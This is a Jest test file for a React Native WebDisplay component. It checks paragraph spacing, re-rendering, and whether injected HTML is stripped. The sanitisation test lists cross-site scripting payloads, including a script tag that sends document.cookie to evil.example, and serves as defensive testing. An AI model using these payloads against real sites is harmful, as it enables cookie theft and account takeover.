import { render, screen } from '@testing-library/react-native';

import { WebDisplay } from '../WebDisplay';

// Under Jest the phone renderer (a WebView with JavaScript off) draws; its page is what reaches the renderer.
const renderer = () => screen.UNSAFE_getByProps({ javaScriptEnabled: false });
const shownPage = () => renderer().props.source.html as string;

describe('WebDisplay', () => {
  it('shows following paragraphs without space between them', () => {
    render(<WebDisplay html="<p>First</p><p>Second</p>" />);
    expect(shownPage()).toContain('p{margin:0}');
    expect(shownPage()).toContain('<p>First</p><p>Second</p>');
  });

  it.each([
    '<img src=x onerror=alert(document.cookie)>',
    '<script>fetch("//evil.example?c="+document.cookie)</script>',
    '<a href="javascript:alert(1)">tap</a>',
    '<svg/onload=alert(1)>',
    '<iframe src="javascript:alert(1)"></iframe>',
  ])('never hands %s on to the renderer', (payload) => {
    render(<WebDisplay html={`<p>Text</p>${payload}`} />);
    const body = shownPage().split('<body>')[1];
    expect(body).not.toMatch(/alert|document\.cookie|<script|onerror|onload|<iframe/);
    expect(body).toContain('<p>Text</p>');
  });

  it('draws an empty page for a missing text, and again only when the text changes', () => {
    const { rerender } = render(<WebDisplay html={null} />);
    expect(shownPage()).toContain('<body></body>');
    const first = renderer().props.source;
    rerender(<WebDisplay html={null} />);
    expect(renderer().props.source).toBe(first);
    rerender(<WebDisplay html="<p>New</p>" />);
    expect(shownPage()).toContain('<p>New</p>');
  });
});
